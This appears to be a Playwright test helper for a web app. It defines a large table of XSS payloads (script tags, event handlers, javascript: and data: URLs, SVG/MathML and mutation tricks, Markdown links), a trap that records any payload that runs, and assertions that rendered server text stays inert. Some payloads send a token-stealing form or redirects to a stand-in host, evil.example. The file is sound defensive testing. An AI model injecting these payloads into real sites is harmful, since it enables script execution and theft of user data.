import { expect, Locator, Page } from '@playwright/test';

/**
 * Hostile rich texts for every screen that renders server text (Markdown with
 * HTML inside). Each vector calls `__x(n)` (its own number) if any of its code
 * ever runs; `installXssTrap` records those calls, dialogs and new windows.
 *
 * Use on a screen:
 *
 *   await installXssTrap(page);                 // before the app starts
 *   ... put xssVectors (or batches of them) into the server text the screen shows ...
 *   await assertNoXss(page, screen.locator('.rendered-text'));
 *
 * `batches(n)` joins the vectors into texts of n vectors each, so a screen
 * needs only a few renders for the whole table.
 */

/** Templates: X is replaced by the vector's own call `__x(n)`. */
const TEMPLATES: readonly string[] = [
  // script elements
  '<script>X</script>',
  '<SCRIPT>X</SCRIPT>',
  '<script src="data:text/javascript,X"></script>',
  '<scr<script>ipt>X</scr</script>ipt>',
  '<script/src="data:,X"></script>',
  '<<script>X//<</script>',
  '<script type="module">X</script>',
  // event handlers
  '<img src=x onerror="X">',
  '<img src="x" ONERROR="X">',
  '<img/src=x/onerror=X>',
  '<img src=x onerror\t=\tX>',
  '<body onload="X">',
  '<div onmouseover="X">hover</div>',
  '<p onclick="X">tap</p>',
  '<a href="https://example.org" onclick="X">link</a>',
  '<input autofocus onfocus="X">',
  '<details open ontoggle="X">',
  '<video><source onerror="X"></video>',
  '<audio src=x onerror="X">',
  '<marquee onstart="X">m</marquee>',
  '<select autofocus onfocus="X"></select>',
  '<textarea autofocus onfocus="X"></textarea>',
  '<div style="animation-name:x" onanimationstart="X"></div>',
  '<img src=x onerror=&#88;>',
  '<span onpointerenter="X">p</span>',
  // javascript:, vbscript:, data: in links, with case, entity, blank and tab tricks
  '<a href="javascript:X">js</a>',
  '<a href="JaVaScRiPt:X">js case</a>',
  '<a href=" javascript:X">js blank</a>',
  '<a href="java\tscript:X">js tab</a>',
  '<a href="java&#x09;script:X">js entity tab</a>',
  '<a href="java&#10;script:X">js entity newline</a>',
  '<a href="&#106;avascript:X">js decimal entity</a>',
  '<a href="&#x6A;avascript:X">js hex entity</a>',
  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058X">js padded entities</a>',
  '<a href="javascript&colon;X">js colon entity</a>',
  '<a href="\u0001javascript:X">js control char</a>',
  '<a href="vbscript:msgbox(1)">vb</a>',
  '<a href="VBScript:X">vb case</a>',
  '<a href="data:text/html,<script>X</script>">data html</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5YPC9zY3JpcHQ+">data base64</a>',
  '<a href="DATA:text/html,<script>X</script>">data case</a>',
  '<a href="jav&#x0D;ascript:X">js cr entity</a>',
  '<a href="javascript://%0aX">js comment newline</a>',
  '<a href="  &#14;  javascript:X">js leading entity</a>',
  '<a xlink:href="javascript:X">xlink in html</a>',
  '<a href="javascript:void(0)" formaction="javascript:X">fa</a>',
  '<a href="javascript:X" target="_top">js top</a>',
  '<area href="javascript:X" alt="a">',
  '<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:X" alt="a"></map><img usemap="#m" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width=50 height=50>',
  '<map name="n"><area href="data:text/html,<script>X</script>" alt="b"></map>',
  // SVG and MathML
  '<svg onload="X"></svg>',
  '<svg><script>X</script></svg>',
  '<svg><a xlink:href="javascript:X"><text x="10" y="20">svg link</text></a></svg>',
  '<svg><a href="javascript:X"><text x="10" y="20">svg href</text></a></svg>',
  '<svg><animate onbegin="X" attributeName="x" dur="1s"></animate></svg>',
  '<svg><set attributeName="onmouseover" to="X"/></svg>',
  '<svg><foreignObject><img src=x onerror="X"></foreignObject></svg>',
  "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='X'/></svg>#x\"></use></svg>",
  '<svg><style><img src=x onerror="X"></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="X"></style></mglyph></table></mtext></math>',
  '<math href="javascript:X">math link</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:X">m</maction></math>',
  '<svg><image href="x" onerror="X"/></svg>',
  // mutation XSS through parser differences
  '<noscript><p title="</noscript><img src=x onerror=X>">',
  '<template><img src=x onerror="X"></template>',
  '<template><script>X</script></template>',
  '<style><img src=x onerror="X"></style>',
  '<style></style><img src=x onerror="X">',
  '<textarea><img src=x onerror="X"></textarea>',
  '<title><img src=x onerror="X"></title>',
  '<xmp><img src=x onerror="X"></xmp>',
  '<noembed><img src=x onerror="X"></noembed>',
  '<iframe><img src=x onerror="X"></iframe>',
  '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="X">',
  '<svg></p><style><a id="</style><img src=1 onerror=X>">',
  '<a title="</a><img src=x onerror=X>">t</a>',
  '<!--<img src=x onerror="X">-->',
  '<![CDATA[<img src=x onerror="X">]]>',
  '<div id="x"><!-- --!><img src=x onerror="X"> --></div>',
  // embedded documents and active elements
  '<iframe src="javascript:X"></iframe>',
  '<iframe srcdoc="<script>parent.X</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.X&gt;"></iframe>',
  '<object data="javascript:X"></object>',
  '<object data="data:text/html,<script>X</script>"></object>',
  '<embed src="javascript:X">',
  '<embed src="data:text/html,<script>X</script>">',
  '<portal src="javascript:X"></portal>',
  // forms
  '<form action="javascript:X"><button>go</button></form>',
  '<form action="https://evil.example/steal"><input name="token"><button>send</button></form>',
  '<button formaction="javascript:X">b</button>',
  '<form><input type="submit" formaction="javascript:X"></form>',
  '<isindex action="javascript:X" type="image">',
  // meta refresh and base
  '<meta http-equiv="refresh" content="0;url=javascript:X">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="javascript:X//">',
  '<base href="https://evil.example/">',
  '<link rel="import" href="data:text/html,<script>X</script>">',
  // CSS
  '<div style="background:url(javascript:X)">css</div>',
  '<div style="width:expression(X)">css expr</div>',
  '<style>@import "javascript:X";</style>',
  '<style>body{background:url("https://evil.example/track")}</style>',
  '<span style="behavior:url(x.htc)">b</span>',
  '<div style="background-image:url(&quot;javascript:X&quot;)">css entity</div>',
  // Markdown links, images, autolinks and reference links
  '[md](javascript:X)',
  '[md case](JAVASCRIPT:X)',
  '[md entity](&#106;avascript:X)',
  '[md data](data:text/html,<script>X</script>)',
  '[md vb](vbscript:msgbox(1))',
  '[md title](https://example.org "onmouseover=X")',
  '![md image](javascript:X)',
  '![md image error](x" onerror="X)',
  '![md data svg](data:image/svg+xml,<svg onload=X>)',
  '<javascript:X>',
  '<data:text/html,<script>X</script>>',
  '[ref][r1]\n\n[r1]: javascript:X',
  '[ref case][r2]\n\n[r2]: JaVaScRiPt:X "t"',
  '![ref image][r3]\n\n[r3]: javascript:X',
  '[a](<javascript:X>)',
  '[a](java\tscript:X)',
  '[a](javascript&#58;X)',
  '[a]( javascript:X )',
  '[a](javascript:X\n)',
  'www.example.org/"onmouseover="X',
  'https://example.org/"><img src=x onerror=X>',
  '[![img](x)](javascript:X)',
  '`<img src=x onerror=X>`',
  '```html\n<script>X</script>\n```',
  '> <img src=x onerror="X">',
  '- <svg onload="X">',
  '| a |\n|---|\n| <img src=x onerror=X> |',
  '**<img src=x onerror=X>**',
  '<a href="https://example.org/" ping="https://evil.example/ping">ping</a>',
  '<a href="https://example.org/" target="_top">top</a>',
];

/** The vectors, each calling `__x(n)` with its own number n. */
export const xssVectors: readonly string[] = TEMPLATES.map((template, n) =>
  template.replaceAll('X', `__x(${n})`),
);

/** The vectors joined into texts of `size` each, separated by blank lines. */
export function batches(size: number): string[] {
  const texts: string[] = [];
  for (let at = 0; at < xssVectors.length; at += size)
    texts.push(xssVectors.slice(at, at + size).join('\n\n'));
  return texts;
}

interface TrapWindow {
  __xssHits: string[];
  __xssOpened: string[];
}

/**
 * Before the app starts: records every `__x(n)` call, dialog and window the
 * page opens (the browser's in-app browser is `window.open`; the trap records
 * the address instead of opening it).
 */
export async function installXssTrap(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const trap = window as unknown as TrapWindow & Record<string, unknown>;
    trap.__xssHits = [];
    trap.__xssOpened = [];
    trap['__x'] = (n: number) => trap.__xssHits.push(`vector ${n}`);
    for (const name of ['alert', 'confirm', 'prompt', 'print'])
      trap[name] = () => trap.__xssHits.push(name);
    window.open = ((url?: string | URL) => {
      trap.__xssOpened.push(String(url ?? ''));
      return null;
    }) as typeof window.open;
  });
  page.on('dialog', (dialog) => void dialog.dismiss());
}

/** What ran so far: vector numbers and dialogs. */
export async function xssHits(page: Page): Promise<string[]> {
  return page.evaluate(() => (window as unknown as TrapWindow).__xssHits);
}

/** The addresses handed to the in-app browser so far. */
export async function openedAddresses(page: Page): Promise<string[]> {
  return page.evaluate(() => (window as unknown as TrapWindow).__xssOpened);
}

export const DANGEROUS_URL =
  /^\s*(?:javascript|vbscript|data(?!:image\/(?:png|gif|jpe?g|webp);))\s*:/i;
export const URL_ATTRIBUTES = [
  'href',
  'xlink:href',
  'src',
  'action',
  'formaction',
  'data',
  'srcdoc',
  'background',
  'poster',
];

/**
 * Waits until the late events a hostile text could hook have had their turn:
 * every picture and media element under `root` has loaded or failed, and the
 * tasks queued meanwhile (their load and error events, taps on links) have run.
 */
export async function lateEventsHandled(page: Page, root: Locator): Promise<void> {
  await root.evaluate(async (element) => {
    const settled = () =>
      Array.from(element.querySelectorAll('img, video, audio')).every((node) =>
        node instanceof HTMLImageElement
          ? node.complete
          : (node as HTMLMediaElement).networkState !== HTMLMediaElement.NETWORK_LOADING,
      );
    while (!settled()) await new Promise((resolve) => requestAnimationFrame(resolve));
    // Two rounds through the task queue: the events queued by the loads, then what those queued.
    for (let round = 0; round < 2; round++) {
      await new Promise<void>((resolve) => {
        const channel = new MessageChannel();
        channel.port1.onmessage = () => resolve();
        channel.port2.postMessage(undefined);
      });
    }
  });
}

/**
 * The rendered text under `root` is inert: no element carries an `on*`
 * attribute, a style, or a dangerous address; no active element survives;
 * tapping each link neither runs code nor moves the app; and no vector has run.
 * Gives the number of links tapped.
 */
export async function assertNoXss(page: Page, root: Locator): Promise<number> {
  await expect(root).toBeAttached();
  const startUrl = page.url();
  const findings = await root.evaluate(
    (element, { attributes, dangerous }) => {
      const pattern = new RegExp(dangerous.source, dangerous.flags);
      const found: string[] = [];
      const active = element.querySelectorAll(
        'script, iframe, frame, object, embed, form, input, button, textarea, select, base, meta, link, style, svg, math, template, noscript, portal',
      );
      for (const node of Array.from(active)) found.push(`active element <${node.localName}>`);
      for (const node of Array.from(element.querySelectorAll('*'))) {
        for (const attribute of Array.from(node.attributes)) {
          const name = attribute.name.toLowerCase();
          if (name.startsWith('on')) found.push(`<${node.localName} ${name}>`);
          if (name === 'style') found.push(`<${node.localName} style>`);
          if (attributes.includes(name) && pattern.test(attribute.value))
            found.push(`<${node.localName} ${name}="${attribute.value.slice(0, 40)}">`);
        }
      }
      return found;
    },
    {
      attributes: URL_ATTRIBUTES,
      dangerous: { source: DANGEROUS_URL.source, flags: DANGEROUS_URL.flags },
    },
  );
  expect(findings, 'inert rendered text').toEqual([]);

  const links = root.locator('a, area');
  const count = await links.count();
  for (let i = 0; i < count; i++) {
    await links.nth(i).dispatchEvent('click');
  }
  await lateEventsHandled(page, root);
  expect(await xssHits(page), 'code run by the vectors').toEqual([]);
  expect(page.url(), 'the app stays where it is').toBe(startUrl);
  for (const address of await openedAddresses(page))
    expect(address).toMatch(/^(?:https?|mailto|tel):/);
  return count;
}
